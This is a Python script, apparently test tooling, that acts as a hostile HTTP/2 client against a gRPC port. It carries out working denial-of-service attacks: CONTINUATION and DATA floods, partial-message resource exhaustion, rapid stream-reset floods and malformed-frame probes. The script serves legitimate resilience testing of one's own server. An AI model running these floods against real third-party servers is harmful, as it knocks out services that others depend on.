#!/usr/bin/python3
"""A hostile HTTP/2 peer of a gRPC port, for the port abuse tests.

Usage: h2abuse.py CASE HOST PORT [ARG]

  continuation MB   one HEADERS frame without END_HEADERS, then CONTINUATION
                    frames of 16 KiB, each a run of one-byte indexed header
                    fields, until MB MiB are sent or the peer closes;
  literal MB        the same, the header block one literal whose value
                    never ends;
  data MB PATH      a call of PATH whose one message declares 2^31 bytes,
                    DATA frames until MB MiB are sent or the peer closes;
  partial N PATH    N calls of PATH on one connection, each with half of a
                    4 MiB message, then waits for the answers;
  malformed         one connection per malformed opening or frame;
  streams SECONDS CONNS KIND PATH [FROM]
                    CONNS connections (from the local address FROM) that
                    open streams of PATH as fast as they can for SECONDS,
                    each a HEADERS frame with END_STREAM; a connection the
                    peer ends is opened again. KIND: "noack" never
                    acknowledges the peer's SETTINGS, "ack" acknowledges
                    them first, "reset" acknowledges them and resets each
                    stream at once (a HEADERS frame without END_STREAM, then
                    RST_STREAM).

Prints one line per outcome: "closed" (the peer ended the connection),
"sent" (all was sent), "status CODE" or "reset ERROR" for each call of `partial` as it ends,
"case NAME closed|open" for `malformed`; for `streams` "flooding" once
the first streams are sent, and at its end
"streams N" (opened), "connections N" (opened), "answered N" (HEADERS
frames received), "resets N" (RST_STREAM frames received) and "goaway CODE
N" for each GOAWAY error code received. Exits 0 unless the peer could
not be reached.
"""

import selectors
import socket
import struct
import sys
import time

import h2.config
import h2.connection
import h2.events

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


HEADERS, DATA, CONTINUATION, SETTINGS, PING, WINDOW_UPDATE, RST, GOAWAY = 1, 0, 9, 4, 6, 8, 3, 7
END_STREAM, END_HEADERS, ACK = 1, 4, 1
CANCEL = 8


def connect(host, port):
    s = socket.create_connection((host, port), timeout=30)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return s


def grpc_headers(path):
    return [(":method", "POST"), (":scheme", "http"), (":path", path), (":authority", "x"),
            ("content-type", "application/grpc"), ("te", "trailers")]


def flood(host, port, mib, first, chunk):
    s = connect(host, port)
    s.sendall(PREFACE + frame(SETTINGS, 0, 0, b""))
    sent = 0
    try:
        s.sendall(first)
        while sent < mib << 20:
            s.sendall(chunk)
            sent += len(chunk)
    except OSError:
        print("closed")
        return
    print("sent")


def continuation(host, port, mib):
    # :method POST, :scheme http, :path "/a" (literal), then indexed fields.
    block = bytes([0x83, 0x86, 0x04, 2]) + b"/a"
    flood(host, port, mib, frame(HEADERS, 0, 1, block),
          frame(CONTINUATION, 0, 1, b"\x90" * 16384))


def literal(host, port, mib):
    block = bytes([0x83, 0x86, 0x04, 2]) + b"/a" + bytes([0x00, 3]) + b"x-a" + bytes([0x7F, 0xFF, 0xFF, 0xFF, 0x7F])
    flood(host, port, mib, frame(HEADERS, 0, 1, block), frame(CONTINUATION, 0, 1, b"a" * 16384))


def data(host, port, mib, path):
    conn = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True))
    conn.initiate_connection()
    conn.send_headers(1, grpc_headers(path))
    first = conn.data_to_send() + frame(DATA, 0, 1, b"\x00" + struct.pack(">I", 0x7FFFFFFF))
    s = connect(host, port)
    sent = 0
    try:
        s.sendall(first)
        while sent < mib << 20:
            s.sendall(frame(DATA, 0, 1, b"\x00" * 16384))
            sent += 16384
    except OSError:
        print("closed")
        return
    print("sent")


def partial(host, port, n, path):
    conn = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True))
    conn.initiate_connection()
    s = connect(host, port)
    s.settimeout(60)
    half = 2 << 20
    pending = {}
    for i in range(n):
        sid = conn.get_next_available_stream_id()
        conn.send_headers(sid, grpc_headers(path))
        pending[sid] = b"\x00" + struct.pack(">I", 4 << 20) + b"\x00" * (half - 5)
    s.sendall(conn.data_to_send())
    answered = set()
    while len(answered) < n:
        # Send what the windows allow; then read what the peer says.
        for sid, rest in list(pending.items()):
            if not rest or sid in answered:
                continue
            try:
                room = min(conn.local_flow_control_window(sid), len(rest), conn.max_outbound_frame_size)
            except Exception:
                pending[sid] = b""
                continue
            if room > 0:
                conn.send_data(sid, rest[:room])
                pending[sid] = rest[room:]
        try:
            s.sendall(conn.data_to_send())
            got = s.recv(65536)
        except OSError:
            print("closed")
            return
        if not got:
            print("closed")
            return
        for event in conn.receive_data(got):
            if isinstance(event, h2.events.TrailersReceived) or (
                    isinstance(event, h2.events.ResponseReceived) and event.stream_ended):
                headers = dict((k.decode() if isinstance(k, bytes) else k,
                                v.decode() if isinstance(v, bytes) else v) for k, v in event.headers)
                print("status", headers.get("grpc-status", "?"), flush=True)
                answered.add(event.stream_id)
            elif isinstance(event, h2.events.StreamReset) and event.stream_id not in answered:
                print("reset", event.error_code, flush=True)
                answered.add(event.stream_id)
        s.sendall(conn.data_to_send())


def hpack_string(text):
    data = text.encode()
    assert len(data) < 127
    return bytes([len(data)]) + data


def grpc_block(path):
    # Static-table fields and literals without indexing, so that the same
    # block opens every stream whatever the peer's dynamic table holds.
    return (b"\x83\x86" + b"\x04" + hpack_string(path) + b"\x01" + hpack_string("x") +
            b"\x0f\x10" + hpack_string("application/grpc") +
            b"\x00" + hpack_string("te") + hpack_string("trailers"))


class StreamOpener:
    """One connection of `streams`: opens streams while the peer reads."""

    def __init__(self, host, port, source, kind, block):
        self.kind, self.block = kind, block
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        if source:
            self.sock.bind((source, 0))
        self.sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
        self.sock.connect((host, port))
        self.sock.setblocking(False)
        self.out = PREFACE + frame(SETTINGS, 0, 0, b"")
        self.inbox = b""
        self.acked = kind == "noack"  # noack opens streams at once, never acknowledging
        self.next_stream = 1
        self.opened = 0

    def want_write(self):
        return bool(self.out) or (self.acked and self.next_stream < 1 << 31)

    def write(self):
        if len(self.out) < 1 << 16 and self.acked:
            batch = []
            for _ in range(256):
                if self.next_stream >= 1 << 31:
                    break
                sid = self.next_stream
                self.next_stream += 2
                self.opened += 1
                if self.kind == "reset":
                    batch.append(frame(HEADERS, END_HEADERS, sid, self.block))
                    batch.append(frame(RST, 0, sid, struct.pack(">I", CANCEL)))
                else:
                    batch.append(frame(HEADERS, END_HEADERS | END_STREAM, sid, self.block))
            self.out += b"".join(batch)
        sent = self.sock.send(self.out)
        self.out = self.out[sent:]

    def read(self, tally):
        got = self.sock.recv(1 << 16)
        if not got:
            return False
        self.inbox += got
        while len(self.inbox) >= 9:
            length = int.from_bytes(self.inbox[:3], "big")
            if len(self.inbox) < 9 + length:
                break
            kind, flags, payload = self.inbox[3], self.inbox[4], self.inbox[9:9 + length]
            self.inbox = self.inbox[9 + length:]
            if kind == SETTINGS and not flags & ACK and self.kind != "noack":
                self.out += frame(SETTINGS, ACK, 0, b"")
                self.acked = True
            elif kind == PING and not flags & ACK:
                self.out += frame(PING, ACK, 0, payload)
            elif kind == HEADERS:
                tally["answered"] += 1
            elif kind == RST:
                tally["resets"] += 1
            elif kind == GOAWAY and len(payload) >= 8:
                code = int.from_bytes(payload[4:8], "big")
                tally["goaway"][code] = tally["goaway"].get(code, 0) + 1
        return True


def streams(host, port, seconds, conns, kind, path, source):
    if kind not in ("noack", "ack", "reset"):
        sys.exit("unknown kind " + kind)
    block = grpc_block(path)
    tally = {"answered": 0, "resets": 0, "goaway": {}, "connections": 0, "streams": 0}
    sel = selectors.DefaultSelector()

    def add():
        try:
            c = StreamOpener(host, port, source, kind, block)
        except OSError:
            return False
        tally["connections"] += 1
        sel.register(c.sock, selectors.EVENT_READ | selectors.EVENT_WRITE, c)
        return True

    def end(c):
        sel.unregister(c.sock)
        c.sock.close()
        tally["streams"] += c.opened

    for _ in range(conns):
        if not add():
            sys.exit("cannot connect")
    deadline = time.monotonic() + seconds
    flooding = False
    while time.monotonic() < deadline:
        if not flooding and sum(c.data.opened for c in sel.get_map().values()) + tally["streams"]:
            print("flooding", flush=True)
            flooding = True
        for key, events in sel.select(timeout=0.1):
            c = key.data
            try:
                if events & selectors.EVENT_READ and not c.read(tally):
                    raise ConnectionResetError
                if events & selectors.EVENT_WRITE and c.want_write():
                    c.write()
                sel.modify(c.sock, selectors.EVENT_READ |
                           (selectors.EVENT_WRITE if c.want_write() else 0), c)
            except OSError:
                # Ended by the peer: a new connection takes its place.
                end(c)
                add()
        # Connections refused at once are opened again on the next round.
        while len(sel.get_map()) < conns and time.monotonic() < deadline and add():
            pass
    for key in list(sel.get_map().values()):
        end(key.data)
    for name in ("streams", "connections", "answered", "resets"):
        print(name, tally[name])
    for code, n in sorted(tally["goaway"].items()):
        print("goaway", code, n)


def malformed(host, port):
    settings_ok = PREFACE + frame(SETTINGS, 0, 0, b"")
    cases = {
        "preface": b"GET / HTTP/1.1\r\nHost: x\r\n\r\n" + b"\x00" * 64,
        "oversized-frame": settings_ok + struct.pack(">I", 0xFFFFFF)[1:] + bytes([DATA, 0]) + struct.pack(">I", 1) + b"\x00" * 4096,
        "headers-on-stream-0": settings_ok + frame(HEADERS, END_HEADERS, 0, b"\x83\x86"),
        "bad-hpack-index": settings_ok + frame(HEADERS, END_HEADERS, 1, b"\xff\xff\xff\xff\x0f"),
        "continuation-without-headers": settings_ok + frame(CONTINUATION, END_HEADERS, 1, b"\x83"),
        "settings-bad-length": settings_ok + frame(SETTINGS, 0, 0, b"\x00\x01\x00"),
        "ping-bad-length": settings_ok + frame(PING, 0, 0, b"\x00" * 3),
        "window-update-zero": settings_ok + frame(WINDOW_UPDATE, 0, 0, b"\x00\x00\x00\x00"),
        "data-on-idle-stream": settings_ok + frame(DATA, END_STREAM, 7, b"\x00" * 32),
        "padding-past-frame": settings_ok + frame(HEADERS, END_HEADERS | 0x8, 1, b"\xff\x83"),
        "ping-storm": settings_ok + frame(PING, 0, 0, b"\x00" * 8) * 4096,
    }
    for name, payload in cases.items():
        s = connect(host, port)
        s.settimeout(3)
        state = "open"
        try:
            s.sendall(payload)
            while True:
                got = s.recv(65536)
                if not got:
                    state = "closed"
                    break
        except socket.timeout:
            state = "open"
        except OSError:
            state = "closed"
        s.close()
        print("case", name, state, flush=True)


def main():
    case, host, port = sys.argv[1], sys.argv[2], int(sys.argv[3])
    args = sys.argv[4:]
    if case == "continuation":
        continuation(host, port, int(args[0]))
    elif case == "literal":
        literal(host, port, int(args[0]))
    elif case == "data":
        data(host, port, int(args[0]), args[1])
    elif case == "partial":
        partial(host, port, int(args[0]), args[1])
    elif case == "malformed":
        malformed(host, port)
    elif case == "streams":
        streams(host, port, float(args[0]), int(args[1]), args[2], args[3],
                args[4] if len(args) > 4 else "")
    else:
        sys.exit("unknown case " + case)


if __name__ == "__main__":
    main()
